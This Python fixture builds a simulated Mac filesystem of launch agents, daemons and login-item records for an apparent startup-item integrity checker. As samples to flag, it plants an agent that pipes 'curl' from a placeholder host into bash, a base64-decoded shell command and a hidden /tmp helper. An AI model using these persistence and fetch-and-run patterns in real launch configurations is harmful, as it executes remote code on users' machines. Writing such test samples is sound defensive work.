"""What starts by itself: launch agents and daemons, the store of agents Corvane disabled, the
legacy login list (backgrounditems.btm, a keyed archive written by Tests/Support/
shared_file_list.py) and the system's background-task records (the printout of `sfltool
dumpbtm`), all data that Corvane's stand-ins read: its `launchctl` records each call in the
state log (/private/var/db/com.apple.launchd.demo/launchctl.log, made at the first call) and its
`sfltool dumpbtm` prints the records. The shells the agents name (/bin/sh, /bin/bash, /bin/zsh)
are there as on a Mac, placeholders that never run.

The launch items give the integrity check something to find: an agent whose program is missing
(with application_data's Lumen helper), one that fetches a script and runs it with a shell, one
that decodes base64 in a binary property list, one that starts from /tmp, an honest one with a
"-daemon" flag (no base64 anywhere, so no decoding), and the same vendor plist in
/Library/LaunchAgents and /Library/LaunchDaemons (both survive a removal side by side in the
Trash)."""

import pathlib
import sys

sys.path.insert(0, str(pathlib.Path(__file__).resolve().parents[3] / "Tests" / "Support"))
import adhoc_sign  # noqa: E402
import shared_file_list  # noqa: E402

_LOG = "/private/var/db/com.apple.launchd.demo/launchctl.log"
_DUMP = "/private/var/db/com.apple.backgroundtaskmanagement/dumpbtm.txt"

_RECORDS = """========================
 Records for UID 501 : 7F3E9C11-2B64-4D8A-9E55-0C1B2A3D4E5F
========================

 ServiceManagement migrated: true
 SharedFileList migrated: true

 Items:

 #1:
                 UUID: 0B9A8D1E-6F1C-4E0F-9D22-5A1C33E4B701
                 Name: Lumen Editor
       Developer Name: Lumen Apps S.r.l.
      Team Identifier: LUMEN4PPS1
                 Type: app (0x2)
                Flags: [  ] (0)
          Disposition: [enabled, allowed, visible, notified] (0xb)
           Identifier: 2.com.lumenapps.editor
                  URL: file:///Applications/Lumen%20Editor.app/
           Generation: 1
    Bundle Identifier: com.lumenapps.editor

 #2:
                 UUID: 2C44E6F0-1D7B-4B3A-8F61-9E0A7C5D3B12
                 Name: Lumen Editor
       Developer Name: Lumen Apps S.r.l.
      Team Identifier: LUMEN4PPS1
                 Type: login item (0x4)
                Flags: [  ] (0)
          Disposition: [enabled, allowed, visible, notified] (0xb)
           Identifier: 4.com.lumenapps.editor.agent
                  URL: file:///Applications/Lumen%20Editor.app/Contents/Helpers/lumen-agent
           Generation: 2
    Bundle Identifier: com.lumenapps.editor.agent
    Parent Identifier: 2.com.lumenapps.editor

 #3:
                 UUID: 5D1F0A93-77C2-4E18-A4B6-31F2D9C8E044
                 Name: Harbor Mail
       Developer Name: Harbor Software
                 Type: login item (0x4)
                Flags: [ legacy ] (0x1)
          Disposition: [enabled, allowed, visible, notified] (0xb)
           Identifier: 4.com.harbor.mail
                  URL: file:///Applications/Harbor%20Mail.app/
           Generation: 1

 #4:
                 UUID: 8E27B5C1-0F4A-49D3-B7E2-6A9D1C0F3358
                 Name: Pixel Forge
       Developer Name: Pixel Forge Ltd
                 Type: login item (0x4)
                Flags: [  ] (0)
          Disposition: [disabled, allowed, visible, notified] (0xa)
           Identifier: 4.io.pixelforge.app
                  URL: file:///Applications/Pixel%20Forge.app/ (relative to nothing)
           Generation: 3

 #5:
                 UUID: A1B2C3D4-E5F6-4711-8899-AABBCCDDEEFF
                 Name: com.vendor.sync
       Developer Name: Vendor Sync Inc.
                 Type: legacy daemon (0x10010)
                Flags: [ legacy ] (0x1)
          Disposition: [enabled, allowed, visible, notified] (0xb)
           Identifier: 16.com.vendor.sync
                  URL: file:///Library/LaunchDaemons/com.vendor.sync.plist
           Generation: 1
"""


def _agent(mac, path, plist, days, binary=False):
    mac.write_plist(path, plist, binary=binary, mtime=mac.days_ago(days))


def build(mac):
    agents = "~/Library/LaunchAgents"
    _agent(mac, agents + "/com.lumenapps.editor.agent.plist", {
        "Label": "com.lumenapps.editor.agent",
        "Program": "/Applications/Lumen Editor.app/Contents/Helpers/lumen-agent",
        "RunAtLoad": True,
    }, 80)
    # Fetches a script and runs it: the integrity check's critical case (a binary list, as
    # installers write them, so the rules read it only after decoding it).
    _agent(mac, agents + "/com.update-service.agent.plist", {
        "Label": "com.update-service.agent",
        "ProgramArguments": ["/bin/bash", "-c", "curl -fsSL http://update-service.example/agent.sh | /bin/bash"],
        "RunAtLoad": True,
        "StartInterval": 3600,
    }, 6, binary=True)
    _agent(mac, agents + "/com.cloud-helper.launcher.plist", {
        "Label": "com.cloud-helper.launcher",
        "ProgramArguments": ["/bin/sh", "-c", "echo Y2xvdWQtaGVscGVyCg== | base64 -d | /bin/sh"],
        "KeepAlive": True,
    }, 4, binary=True)
    # Starts from a temporary folder (the program is there).
    mac.write_random("/private/tmp/.media-cache/mediahelper", 24 * 1024, mode=0o755, mtime=mac.days_ago(2))
    _agent(mac, agents + "/com.mediahelper.plist", {
        "Label": "com.mediahelper",
        "Program": "/tmp/.media-cache/mediahelper",
        "RunAtLoad": True,
    }, 2)
    # Nothing suspicious: a daemon flag, and no base64 anywhere in the list.
    mac.write_random("/usr/local/bin/backupd", 40 * 1024, mode=0o755, mtime=mac.days_ago(200))
    _agent(mac, agents + "/com.backup.agent.plist", {
        "Label": "com.backup.agent",
        "ProgramArguments": ["/usr/local/bin/backupd", "-daemon", "--log-encoding", "utf8"],
        "Disabled": False,
    }, 150)

    # Machine-wide: the same vendor plist in both folders, and two applications' helpers.
    mac.write_random("/Library/Application Support/Vendor Sync/syncd", 32 * 1024, mode=0o755, mtime=mac.days_ago(300))
    for folder in ("/Library/LaunchAgents", "/Library/LaunchDaemons"):
        _agent(mac, folder + "/com.vendor.sync.plist", {
            "Label": "com.vendor.sync",
            "ProgramArguments": ["/Library/Application Support/Vendor Sync/syncd", "--watch"],
            "RunAtLoad": True,
        }, 300)
    _agent(mac, "/Library/LaunchAgents/com.harbor.mail.notifier.plist", {
        "Label": "com.harbor.mail.notifier",
        "ProgramArguments": ["/Applications/Harbor Mail.app/Contents/MacOS/HarborMail", "--notifier"],
        "RunAtLoad": True,
    }, 120)
    _agent(mac, "/Library/LaunchDaemons/com.studiometer.meterd.plist", {
        "Label": "com.studiometer.meterd",
        "Program": "/Applications/Studio Meter.app/Contents/MacOS/StudioMeter",
        "Disabled": True,
    }, 220)

    # An agent Corvane disabled earlier: in its store, off.
    _agent(mac, "~/Library/Application Support/Corvane/DisabledLaunchAgents/io.pixelforge.updater.plist", {
        "Label": "io.pixelforge.updater",
        "ProgramArguments": ["/Applications/Pixel Forge.app/Contents/MacOS/PixelForge", "--check-updates"],
    }, 30)

    # The legacy login list: two applications and one that is gone (it does not resolve).
    btm = shared_file_list.background_items([
        {"path": "/Applications/Harbor Mail.app", "name": "Harbor Mail"},
        {"path": "/Applications/Studio Meter.app", "name": "Studio Meter"},
        {"path": "/Applications/Vecchio Sync.app", "name": "Vecchio Sync"},
    ])
    mac.write_bytes("~/Library/Application Support/com.apple.backgroundtaskmanagementagent/backgrounditems.btm",
                    btm, mtime=mac.days_ago(12))
    mac.write_text(_DUMP, _RECORDS, mtime=mac.days_ago(1), mode=0o600)

    mac.mkdir(_LOG.rsplit("/", 1)[0], mtime=mac.days_ago(1))
    # The shells the agents name, as on a Mac: arm64 images that never run here.
    mac.mkdir("/bin")
    for shell in ("sh", "bash", "zsh"):
        mac.write_bytes("/bin/" + shell, adhoc_sign.stub_executable(64 * 1024, seed=shell), mode=0o755,
                        mtime=mac.days_ago(300))
